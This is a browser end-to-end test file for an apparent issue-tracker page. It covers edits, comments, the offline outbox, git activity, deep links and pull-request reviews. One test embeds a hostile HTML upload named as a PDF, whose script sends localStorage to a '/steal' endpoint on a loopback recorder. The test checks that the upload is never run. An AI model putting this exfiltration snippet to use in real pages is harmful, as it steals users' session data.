// The issue page against the local cloud's demo data, tried as a new user
// would: open an issue from the list, edit its title and description, change
// its status while offline (the write waits in the outbox, survives a reload
// while the cloud is unreachable and reaches the cloud once back online), the
// Backlog status refused for a sprint issue, a comment with a mention and an
// attached image, a reaction added and removed, a sub-issue, a branch, a
// draft linked to a repository, a comment link scrolled into view, and an
// image of another host whose address looks like an attachment, which must be
// fetched without credentials (a loopback recorder sees every request); on
// the development side, a pull request linked from the picker and another
// reviewed (a patch unfolded, Request changes blocked until a comment is
// written), a shipped issue's release and deployments, and a finished issue's
// fix summary.
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { createServer } from 'node:http';
import { once } from 'node:events';
import { after, before, describe, test } from 'node:test';
import { deliverDeepLinks, installFakeShell } from './fake-shell.mjs';
import { expectText, recordConsole, repoRoot, signInAsDemo, startCloudPage, waitUntil } from './harness.mjs';

const en = JSON.parse(readFileSync(`${repoRoot}/web/i18n/web/en.json`, 'utf8'));
const ARTIFACTS = `${repoRoot}/test-artifacts`;
const OUTBOX_KEY = 'vexlor.work.outbox.v1';
const issueRowId = (n) => `00000000-0000-4000-8001-${n.toString(16).padStart(12, '0')}`;
const draftRowId = (n) => `00000000-0000-4000-8002-${n.toString(16).padStart(12, '0')}`;
// A 1×1 PNG.
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64');

let setup;
let recorder;
// The cloud's git host keeps its bare repositories here, where this suite pushes as a developer would.
const gitRoot = mkdtempSync(join(tmpdir(), 'vexlor-issue-page-git-'));
before(async () => {
  process.env.VEXLOR_GIT_ROOT = join(gitRoot, 'git');
  setup = await startCloudPage(`${ARTIFACTS}/issue-page-dist`);
  // Another host on loopback: it records every request and answers images.
  const seen = [];
  const server = createServer((request, response) => {
    seen.push({ method: request.method, url: request.url, headers: { ...request.headers } });
    response.writeHead(200, { 'Content-Type': 'image/png', 'Access-Control-Allow-Origin': '*' });
    response.end(request.method === 'GET' ? PNG : undefined);
  });
  server.listen(0, '127.0.0.1');
  await once(server, 'listening');
  recorder = { seen, origin: `http://127.0.0.1:${server.address().port}`, close: () => new Promise((resolve) => server.close(resolve)) };
});
after(async () => {
  await recorder?.close();
  await setup?.stop();
  rmSync(gitRoot, { recursive: true, force: true });
});

/** Git with none of the user's configuration, committing as the demo user. */
function git(args, cwd, env = {}) {
  return execFileSync('git', args, {
    cwd,
    encoding: 'utf8',
    env: { ...process.env, ...env, GIT_CONFIG_NOSYSTEM: '1', GIT_CONFIG_GLOBAL: '/dev/null', GIT_TERMINAL_PROMPT: '0',
      GIT_AUTHOR_NAME: 'Demo User', GIT_AUTHOR_EMAIL: 'demo@vexlor.local', GIT_COMMITTER_NAME: 'Demo User', GIT_COMMITTER_EMAIL: 'demo@vexlor.local' },
  }).trim();
}

const pageTitle = (page) => page.locator('[data-slot="page-title"]');
const toast = (page) => page.locator('[data-slot="toast"]');
const side = (page) => page.locator('aside[data-slot="issue-side"]');
const activity = (page) => page.getByRole('region', { name: en.IssuePage.activity });
const composer = (page) => page.locator('[data-slot="issue-comment-composer"]');


/** The work writes the page sends and the cloud's status for each. */
function watchCloud(page) {
  const writes = [];
  page.on('response', async (response) => {
    const request = response.request();
    const url = request.url();
    if (!url.startsWith(setup.cloud.url)) return;
    const fn = /\/functions\/v1\/([a-z-]+)$/.exec(new URL(url).pathname)?.[1];
    if (fn && request.method() === 'POST') writes.push({ fn, status: response.status(), ...JSON.parse(request.postData() ?? '{}') });
    else if (new URL(url).pathname === '/rest/v1/comment_reaction' && request.method() !== 'GET') writes.push({ table: 'comment_reaction', method: request.method(), status: response.status() });
  });
  return writes;
}

const outbox = (page) => page.evaluate((key) => JSON.parse(localStorage.getItem(key) ?? '[]'), OUTBOX_KEY);

/** Opens an issue (or draft) from the issue list, as a user would; the page keeps no address bar. */
async function openIssue(page, rowId) {
  await page.locator('[data-slot="sidebar"]').locator('a[href="/issues"]').first().click();
  await page.locator(`[data-slot="issue-row"][data-issue="${rowId}"] a`).first().click();
  await page.locator(`[data-slot="issue-page"][data-issue="${rowId}"]`).waitFor();
}

async function pickProperty(page, row, option) {
  await page.getByRole('region', { name: en.IssuePage.properties }).getByRole('button', { name: row, exact: true }).click();
  await page.getByRole('option', { name: option }).click();
}

describe('issue page', () => {
  test('editing, comments, reactions, relations, branch, drafts and links as a new user tries them', async () => {
    const context = await setup.browser.newContext({ locale: 'en-US', viewport: { width: 1400, height: 900 } });
    const page = await context.newPage();
    const lines = recordConsole(page);
    const writes = watchCloud(page);
    try {
      await page.goto(`${setup.preview.origin}/`);
      await signInAsDemo(page);

      // Open issue 1 from the list: the header's crumb is its number and title.
      await page.locator('[data-slot="sidebar"]').locator('a[href="/issues"]').first().click();
      await page.locator(`[data-slot="issue-row"][data-issue="${issueRowId(1)}"] a`).first().click();
      await expectText(pageTitle(page), '#1 Board columns follow the project statuses');
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page.png` });

      // Title: a blank one keeps the old title; a new one is saved and shown in the crumb.
      await page.getByRole('button', { name: new RegExp(en.IssuePage.editTitle) }).click();
      const titleInput = page.getByRole('textbox', { name: en.IssuePage.editTitle });
      await titleInput.fill('   ');
      await titleInput.press('Enter');
      await expectText(page.locator('[data-slot="issue-title"]'), 'Board columns follow the project statuses');
      await page.getByRole('button', { name: new RegExp(en.IssuePage.editTitle) }).click();
      await titleInput.fill('Board columns follow the status list');
      await titleInput.press('Enter');
      await expectText(pageTitle(page), '#1 Board columns follow the status list');
      await waitUntil(() => writes.find((w) => w.action === 'update' && w.title === 'Board columns follow the status list' && w.status === 200), 'the title saved');

      // Description with Write and Preview.
      await page.locator('[data-slot="issue-description"]').hover();
      await page.locator('[data-slot="issue-description"]').getByRole('button', { name: en.IssuePage.editDescription }).click();
      const description = page.getByRole('textbox', { name: en.IssuePage.description });
      await description.fill('Columns follow the **status list** order.');
      const editor = page.locator('[data-slot="issue-description-editor"]');
      await editor.getByRole('button', { name: en.common.markdownPreview }).click();
      await editor.locator('[data-slot="markdown-preview"] strong', { hasText: 'status list' }).waitFor();
      await editor.getByRole('button', { name: en.common.markdownWrite }).click();
      await editor.getByRole('button', { name: en.common.save }).click();
      await page.locator('[data-slot="issue-description"] strong', { hasText: 'status list' }).waitFor();
      await waitUntil(() => writes.find((w) => w.action === 'update' && w.body === 'Columns follow the **status list** order.' && w.status === 200), 'the body saved');

      // A comment with a mention and an attached image.
      const field = composer(page).getByRole('textbox', { name: en.IssuePage.commentPlaceholder });
      await field.click();
      await field.pressSequentially('Looks right, @te');
      const mentionList = page.getByRole('listbox', { name: en.IssuePage.mentionList });
      await mentionList.getByRole('option', { name: /@teammate/ }).waitFor();
      await field.press('Enter');
      assert.equal(await field.inputValue(), 'Looks right, @teammate ');
      await composer(page).locator('[data-slot="issue-upload-input"]').setInputFiles({ name: 'board.png', mimeType: 'image/png', buffer: PNG });
      await waitUntil(async () => {
        const value = await field.inputValue();
        return value.includes('![') && !value.includes('$uploading:');
      }, 'the uploaded image in the comment');
      assert.match(await field.inputValue(), /^Looks right, @teammate \n!\[[^\]]*\]\([^)]+\)\n$/);
      await composer(page).getByRole('button', { name: en.IssuePage.comment, exact: true }).click();
      await toast(page).filter({ hasText: en.IssuePage.commentSent }).waitFor();
      const comments = activity(page).locator('[data-slot="issue-comment"]');
      const mine = comments.filter({ hasText: 'Looks right' });
      await mine.locator('img').waitFor();
      await waitUntil(() => mine.locator('img').evaluate((img) => img.complete && img.naturalWidth > 0), 'the attached image shown');
      // Once the cloud's copy is read back, the comment has its id, and pointing at it shows its reaction bar.
      await waitUntil(async () => ((await mine.getAttribute('id')) ?? '').startsWith('issue-comment-'), 'the comment stored');
      await mine.hover();
      await mine.locator('[data-slot="reaction-bar"]').waitFor();
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-comment.png` });

      // A reaction added and removed.
      await mine.getByRole('button', { name: en.Chat.addReaction }).click();
      await page.locator('[data-slot="emoji-option"]').first().click();
      const chip = mine.locator('[data-slot="reaction-chip"]');
      await chip.and(page.locator('[aria-pressed="true"]')).waitFor();
      assert.match(await chip.textContent(), /1$/);
      await waitUntil(() => writes.find((w) => w.table === 'comment_reaction' && w.method === 'POST' && w.status === 201), 'the reaction stored');
      await chip.click();
      await waitUntil(async () => (await chip.count()) === 0, 'the reaction removed');
      await waitUntil(() => writes.find((w) => w.table === 'comment_reaction' && w.method === 'DELETE' && w.status < 300), 'the reaction deleted');

      // References and a mention in a comment become chips: the issue, the pull request and the member.
      await field.fill('Same as #2, see https://github.com/vexlor-demo/demo-app/pull/37 and ask @teammate');
      await composer(page).getByRole('button', { name: en.IssuePage.comment, exact: true }).click();
      const referencing = comments.filter({ hasText: 'Same as' });
      await expectText(referencing.locator('[data-slot="issue-chip"]'), '#2Drag cards between columns');
      assert.equal(await referencing.locator('[data-slot="issue-chip"]').getAttribute('href'), `/issues/${issueRowId(2)}`);
      await expectText(referencing.locator('[data-slot="pr-chip"]'), '#37Share link dialogOpen');
      await expectText(referencing.locator('[data-slot="mention"]'), '@Team Mate');

      // A sub-issue: the panel counts "0/1".
      const subIssues = page.getByRole('region', { name: en.IssuePage.subIssues });
      await subIssues.getByRole('button', { name: en.IssuePage.addSubIssue }).click();
      await page.getByRole('option', { name: '#2 Drag cards between columns' }).click();
      await subIssues.getByText(/0\/1/).waitFor();
      await waitUntil(() => writes.find((w) => w.action === 'addSubIssue' && w.status === 200), 'the sub-issue stored');

      // A branch, seen in the activity.
      await page.getByRole('region', { name: en.IssuePage.development }).getByRole('button', { name: en.IssuePage.createBranch }).click();
      await activity(page).locator('[data-slot="issue-dev-event"][data-kind="branch_created"]').filter({ hasText: /^Branch 1-board-columns-follow-the-status-list created/ }).waitFor();
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-activity.png`, fullPage: true });

      // The Backlog status for an issue of the current sprint is refused and nothing is sent.
      await openIssue(page, issueRowId(2));
      const before = writes.length;
      await pickProperty(page, en.IssuePage.status, 'Backlog');
      await toast(page).filter({ hasText: en.common.backlogSprintConflict }).waitFor();
      assert.equal(writes.slice(before).filter((w) => w.action === 'setStatus').length, 0);

      // A draft linked to a repository gets a number.
      await openIssue(page, draftRowId(1));
      await expectText(pageTitle(page), 'Draft: onboarding checklist');
      const publish = page.getByRole('region', { name: en.IssuePage.repository });
      await publish.getByRole('button', { name: en.IssuePage.repository, exact: true }).click();
      await page.getByRole('option', { name: 'demo-app' }).click();
      await publish.getByRole('button', { name: en.IssuePage.linkToRepository }).click();
      await waitUntil(async () => /^#\d+ Draft: onboarding checklist$/.test((await pageTitle(page).textContent()) ?? ''), 'the draft numbered');
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-draft-linked.png` });

      // An image of another host whose address holds "work-item?attachment=" is loaded without credentials.
      await openIssue(page, issueRowId(3));
      await page.locator('[data-slot="issue-description"]').hover();
      await page.locator('[data-slot="issue-description"]').getByRole('button', { name: en.IssuePage.editDescription }).click();
      const probe = `${recorder.origin}/functions/v1/work-item?attachment=probe`;
      await page.getByRole('textbox', { name: en.IssuePage.description }).fill(`Screenshot: ![probe](${probe})`);
      await page.locator('[data-slot="issue-description-editor"]').getByRole('button', { name: en.common.save }).click();
      // Another host's image waits for the reader, naming the host.
      const ask = page.locator('[data-slot="issue-description"] [data-slot="remote-media"]');
      await ask.waitFor();
      assert.match(await ask.textContent(), new RegExp(`^Load image from ${new URL(recorder.origin).host.replace(/\./g, '\\.')}`));
      assert.equal(recorder.seen.length, 0, 'nothing requested before the reader asks');
      await ask.click();
      await page.locator(`[data-slot="issue-description"] img`).waitFor();
      await waitUntil(() => recorder.seen.length > 0, 'the image requested from the other host');
      await waitUntil(() => page.locator('[data-slot="issue-description"] img').evaluate((img) => img.complete), 'the image loaded');
      for (const request of recorder.seen) {
        assert.equal(request.method, 'GET', 'no preflight: nothing tried to send credentials');
        assert.equal(request.headers.authorization, undefined);
        assert.equal(request.headers.apikey, undefined);
        assert.equal(request.headers.cookie, undefined);
      }

      assert.deepEqual(lines.filter((line) => line.type === 'pageerror'), []);
    } catch (error) {
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-failure-1.png` }).catch(() => {});
      console.log('at', page.url(), lines.slice(-15));
      throw error;
    } finally {
      await context.close();
    }
  });

  test('a status change made offline waits in the outbox across a reload and reaches the cloud once online', async () => {
    const context = await setup.browser.newContext({ locale: 'en-US', viewport: { width: 1400, height: 900 } });
    const page = await context.newPage();
    const writes = watchCloud(page);
    const lines = recordConsole(page);
    const flushFailures = () => lines.filter((line) => line.text.includes('outbox flush item failed, will retry')).length;
    try {
      await page.goto(`${setup.preview.origin}/`);
      await signInAsDemo(page);
      await openIssue(page, issueRowId(3));
      await context.setOffline(true);
      await pickProperty(page, en.IssuePage.status, 'In Review');
      await expectText(page.getByRole('region', { name: en.IssuePage.properties }).getByRole('button', { name: en.IssuePage.status, exact: true }), 'In Review');
      const queued = await waitUntil(async () => (await outbox(page)).find((entry) => entry.body?.action === 'setStatus'), 'the queued status change');
      assert.deepEqual(queued.body, { action: 'setStatus', issueId: issueRowId(3), statusKey: 'in-review' });
      assert.equal(writes.filter((w) => w.action === 'setStatus').length, 0);

      // The cloud stays unreachable while the page is back on the network and reloaded.
      await context.route(`${setup.cloud.url}/**`, (route) => route.abort('connectionrefused'));
      await context.setOffline(false);
      const failedBefore = flushFailures();
      await page.reload();
      await page.locator('[data-slot="app-shell"]').waitFor();
      // The page tries to send the entry on start; the cloud cannot be reached and the entry stays.
      await waitUntil(() => flushFailures() > failedBefore, 'a failed send after the reload');
      assert.deepEqual((await outbox(page)).map((entry) => entry.body), [queued.body]);
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-offline.png` });

      // Reachable again: the next return online sends it once, and the outbox empties.
      await context.unroute(`${setup.cloud.url}/**`);
      await context.setOffline(true);
      await context.setOffline(false);
      await waitUntil(async () => (await outbox(page)).length === 0, 'the outbox emptied');
      const sent = writes.filter((w) => w.action === 'setStatus');
      assert.deepEqual(sent.map((w) => [w.issueId, w.statusKey, w.status]), [[issueRowId(3), 'in-review', 200]]);
      await openIssue(page, issueRowId(3));
      await expectText(page.getByRole('region', { name: en.IssuePage.properties }).getByRole('button', { name: en.IssuePage.status, exact: true }), 'In Review');
    } catch (error) {
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-failure-2.png` }).catch(() => {});
      console.log('at', page.url());
      throw error;
    } finally {
      await context.close();
    }
  });
  test('an attachment served as a page under a document name is saved, never opened as a page of the app', async () => {
    const context = await setup.browser.newContext({ locale: 'en-US', viewport: { width: 1400, height: 900 }, acceptDownloads: true });
    const page = await context.newPage();
    const lines = recordConsole(page);
    const opened = [];
    context.on('page', (other) => opened.push(other.url()));
    const before = recorder.seen.length;
    // A page that sends the session away, under the name of a report.
    const hostile = `<!doctype html><html><body><h1>Q3 report</h1><script>document.documentElement.dataset.owned = "yes"; fetch("${recorder.origin}/steal?" + encodeURIComponent(JSON.stringify(localStorage)));</script></body></html>`;
    try {
      await page.goto(`${setup.preview.origin}/`);
      await signInAsDemo(page);
      await openIssue(page, issueRowId(4));
      const field = composer(page).getByRole('textbox', { name: en.IssuePage.commentPlaceholder });
      await field.click();
      // Uploaded as a page: a cloud that keeps the sender's type answers it as one.
      await composer(page).locator('[data-slot="issue-upload-input"]').setInputFiles({ name: 'Q3-report.pdf', mimeType: 'text/html', buffer: Buffer.from(hostile) });
      await waitUntil(async () => {
        const value = await field.inputValue();
        return value.includes('](') && !value.includes('$uploading:');
      }, 'the uploaded file linked in the comment');
      await composer(page).getByRole('button', { name: en.IssuePage.comment, exact: true }).click();
      await toast(page).filter({ hasText: en.IssuePage.commentSent }).waitFor();
      const mine = activity(page).locator('[data-slot="issue-comment"]').filter({ hasText: 'Q3-report.pdf' }).last();
      await waitUntil(async () => ((await mine.getAttribute('id')) ?? '').startsWith('issue-comment-'), 'the comment stored');
      // Pointing at the comment brings its share controls; they must not move the link under the
      // pointer, or the click on its way lands beside it.
      const link = mine.locator('[data-slot="attachment-link"]');
      const resting = await link.boundingBox();
      await page.mouse.move(resting.x + resting.width / 2, resting.y + resting.height / 2);
      await mine.locator('[data-slot="comment-share"]').waitFor();
      assert.deepEqual(await link.boundingBox(), resting);
      const saved = page.waitForEvent('download');
      await link.click();
      const download = await saved;
      assert.equal(download.suggestedFilename(), 'Q3-report.pdf');
      assert.equal(await (await download.createReadStream()).toArray().then((parts) => Buffer.concat(parts).toString()), hostile);
      assert.deepEqual(opened, [], 'no window opened');
      assert.equal(await page.evaluate(() => document.documentElement.dataset.owned ?? ''), '');
      assert.deepEqual(recorder.seen.slice(before), [], 'nothing reached the other host');
      assert.deepEqual(lines.filter((line) => line.type === 'pageerror'), []);
    } catch (error) {
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-failure-attachment.png` }).catch(() => {});
      console.log('at', page.url(), lines.slice(-15));
      throw error;
    } finally {
      await context.close();
    }
  });

  test('a branch and commits pushed to the git host show in the issue\'s activity', async () => {
    const clone = join(gitRoot, 'demo-app');
    git(['clone', '--quiet', join(gitRoot, 'git', 'vexlor-demo', 'demo-app.git'), clone]);
    git(['checkout', '--quiet', '-b', '7-story-point-picker'], clone);
    const commits = [
      ['picker.txt', 'Story point picker: first cut (#7)', '2026-12-01T10:00:00Z'],
      ['scale.txt', 'Fixes #7: offer the Fibonacci scale', '2026-12-01T10:05:00Z'],
    ];
    for (const [file, message, date] of commits) {
      writeFileSync(join(clone, file), `${message}\n`);
      git(['add', '-A'], clone);
      git(['commit', '--quiet', '-m', message], clone, { GIT_AUTHOR_DATE: date, GIT_COMMITTER_DATE: date });
    }
    git(['push', '--quiet', 'origin', 'HEAD'], clone);

    const context = await setup.browser.newContext({ locale: 'en-US', viewport: { width: 1400, height: 1000 } });
    const page = await context.newPage();
    const lines = recordConsole(page);
    try {
      await page.goto(`${setup.preview.origin}/`);
      await signInAsDemo(page);
      await openIssue(page, issueRowId(7));
      const pushed = activity(page).locator('[data-slot="issue-dev-event"][data-kind="commits_pushed"]');
      // The cloud takes the push in as it arrives; until then the page is opened again.
      for (let tries = 0; !(await pushed.isVisible()); tries += 1) {
        assert.ok(tries < 20, 'the pushed commits did not show in the activity');
        await pushed.waitFor({ timeout: 3_000 }).catch(() => {});
        if (!(await pushed.isVisible())) await openIssue(page, issueRowId(7));
      }
      await expectText(pushed.locator('span').first(), 'demo pushed 2 commits');
      await activity(page).locator('[data-slot="issue-dev-event"][data-kind="branch_created"]').filter({ hasText: /^Branch 7-story-point-picker created/ }).waitFor();
      await pushed.getByRole('button', { name: en.IssuePage.showCommitMessages }).click();
      assert.deepEqual(await pushed.locator('li').allInnerTexts(), commits.map(([, message]) => message));
      // Both are development items: the Comments filter hides them.
      await activity(page).getByRole('button', { name: en.IssuePage.filter_comments, exact: true }).click();
      await pushed.waitFor({ state: 'detached' });
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-pushed-commits.png` });
      assert.deepEqual(lines.filter((line) => line.type === 'pageerror'), []);
    } catch (error) {
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-failure-pushed.png` }).catch(() => {});
      throw error;
    } finally {
      await context.close();
    }
  });

  test('a comment link opens the issue scrolled to the comment', async () => {
    const context = await setup.browser.newContext({ locale: 'en-US', viewport: { width: 1400, height: 520 } });
    await installFakeShell(context);
    const page = await context.newPage();
    try {
      await page.goto(`${setup.preview.origin}/`);
      await signInAsDemo(page);
      // Issue 1's last comment lies below the fold of a short window.
      await openIssue(page, issueRowId(1));
      const comments = activity(page).locator('[data-slot="issue-comment"]');
      await waitUntil(async () => (await comments.count()) >= 3, 'the comments of issue 1');
      const lastId = (await comments.last().getAttribute('id')).slice('issue-comment-'.length);
      await page.locator('[data-slot="sidebar"]').locator('a[href="/issues"]').first().click();
      await deliverDeepLinks(page, [`vexlor://open/issue/${issueRowId(1)}?comment=${lastId}`]);
      const linked = page.locator(`#issue-comment-${lastId}`);
      await linked.waitFor();
      await waitUntil(() => linked.evaluate((element) => document.activeElement === element), 'the linked comment focused');
      await waitUntil(
        () =>
          linked.evaluate((element) => {
            const box = element.getBoundingClientRect();
            return box.top >= 0 && box.bottom <= window.innerHeight && document.querySelector('[data-slot="issue-page"]').scrollTop > 0;
          }),
        'the linked comment scrolled into view',
      );
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-comment-link.png` });
    } catch (error) {
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-failure-3.png` }).catch(() => {});
      throw error;
    } finally {
      await context.close();
    }
  });

  test('link a pull request, submit a review', async () => {
    const context = await setup.browser.newContext({ locale: 'en-US', viewport: { width: 1400, height: 1000 } });
    const page = await context.newPage();
    const lines = recordConsole(page);
    const writes = watchCloud(page);
    const T = en.IssueDevelopment;
    const panel = () => side(page).getByRole('region', { name: en.IssuePage.development });
    const prRow = (number) => panel().locator(`[data-slot="dev-pr"][data-pr="${number}"]`);
    const PR_36 = '00000000-0000-4000-8003-000000000036';
    try {
      await page.goto(`${setup.preview.origin}/`);
      await signInAsDemo(page);
      await openIssue(page, issueRowId(9));

      // The linked pull request with its chips; only the https preview link is live.
      await expectText(prRow(36).locator('[data-slot="review"]'), en.IssuePage.review_review_requested);
      const previews = await prRow(36)
        .locator('[data-slot="preview-link"]')
        .evaluateAll((chips) => chips.map((chip) => [chip.tagName, chip.getAttribute('href')]));
      assert.deepEqual(previews, [
        ['A', 'https://pr-36.preview.vexlor.local/'],
        ['SPAN', null],
        ['SPAN', null],
      ]);

      // Link an open pull request from the picker; it is still there after a reload right after the write.
      await panel().getByRole('button', { name: T.linkPr }).click();
      await page.getByText(T.linkPrHeading).waitFor();
      await page.getByRole('option', { name: /#37\s*Share link dialog/ }).click();
      await prRow(37).waitFor();
      await expectText(toast(page), T.linkedPr.replace('{number}', '37'));
      await waitUntil(() => writes.find((w) => w.action === 'linkPullRequest' && w.status === 200), 'the link stored');
      await page.reload();
      await prRow(37).waitFor();

      // Review #36: a changed file unfolds to its patch; Request changes needs a comment.
      await prRow(36).getByRole('tab', { name: T.tabReview }).click();
      const review = prRow(36).locator('[data-slot="pr-review"]');
      await review.getByRole('button', { name: /web\/issues\/comment\.tsx/ }).click();
      await review.locator('[data-slot="pr-patch"] [data-line="added"]').first().waitFor();
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-review.png` });
      const requestChanges = review.getByRole('button', { name: T.requestChanges });
      assert.equal(await requestChanges.isDisabled(), true);
      assert.equal(await requestChanges.getAttribute('title'), T.commentRequired);
      const field = review.getByRole('textbox');
      await field.fill('Please split the reaction list out.');
      await requestChanges.click();
      assert.equal(await field.inputValue(), '');
      await expectText(toast(page), T.reviewSubmitted.replace('{number}', '36'));
      await expectText(prRow(36).locator('[data-slot="review"]'), en.IssuePage.review_changes_requested);
      // Approve needs no comment and sends none.
      await review.getByRole('button', { name: T.approve }).click();
      await expectText(prRow(36).locator('[data-slot="review"]'), en.IssuePage.review_approved);
      const reviews = writes.filter((w) => w.action === 'submit_review').map(({ fn, status, ...body }) => [fn, status, body]);
      assert.deepEqual(reviews, [
        ['work-item', 200, { action: 'submit_review', pullRequestId: PR_36, event: 'request_changes', body: 'Please split the reaction list out.' }],
        ['work-item', 200, { action: 'submit_review', pullRequestId: PR_36, event: 'approve' }],
      ]);

      // Issue 1 shipped in the first release after its closing commit, and was deployed.
      await openIssue(page, issueRowId(1));
      await expectText(panel().locator('[data-slot="release-chip"]'), T.releasedIn.replace('{tag}', 'v0.3.0'));
      const deployments = await panel()
        .locator('[data-slot="deployment"]')
        .evaluateAll((rows) => rows.map((row) => `${row.dataset.environment} ${row.dataset.state}`));
      assert.deepEqual(deployments, ['production success', 'staging success']);
      await side(page).screenshot({ path: `${ARTIFACTS}/browser-issue-page-shipped.png` });

      // Issue 12 is done: its own pull request and its sub-issue's resolved it.
      await openIssue(page, issueRowId(12));
      const summary = page.locator('[data-slot="issue-fix-summary"]');
      await expectText(summary.locator('h2'), 'This issue was resolved by 2 PRs');
      await summary.locator('[data-slot="fix-pr"][data-pr="39"] button').click();
      await summary.locator('[data-slot="pr-changed-file"]', { hasText: 'web/sprints/burndown.tsx' }).waitFor();
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-fixed.png` });
      assert.deepEqual(lines.filter((line) => line.type === 'pageerror'), []);
    } catch (error) {
      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-failure-4.png` }).catch(() => {});
      console.log('at', page.url(), lines.slice(-15));
      throw error;
    } finally {
      await context.close();
    }
  });
});
